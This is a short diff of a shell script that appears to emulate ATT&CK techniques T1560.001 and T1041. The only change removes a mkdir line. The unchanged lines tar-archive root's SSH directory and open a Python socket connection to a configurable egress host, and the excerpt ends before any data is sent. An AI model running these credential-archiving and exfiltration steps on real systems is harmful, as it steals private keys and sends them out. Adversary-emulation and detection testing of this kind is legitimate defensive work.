@@ -2,7 +2,6 @@
 # T1560.001 + T1041: root's SSH directory archived, then a connection out.
 set -eu
 work=${TECHNIQUE_WORK:?}
-mkdir -p /root/.ssh
 tar -czf "$work/keys.tgz" -C / root/.ssh 2>/dev/null || true
 /usr/bin/python3 - "${TECHNIQUE_EGRESS:?}" <<'PY'
 import socket, sys
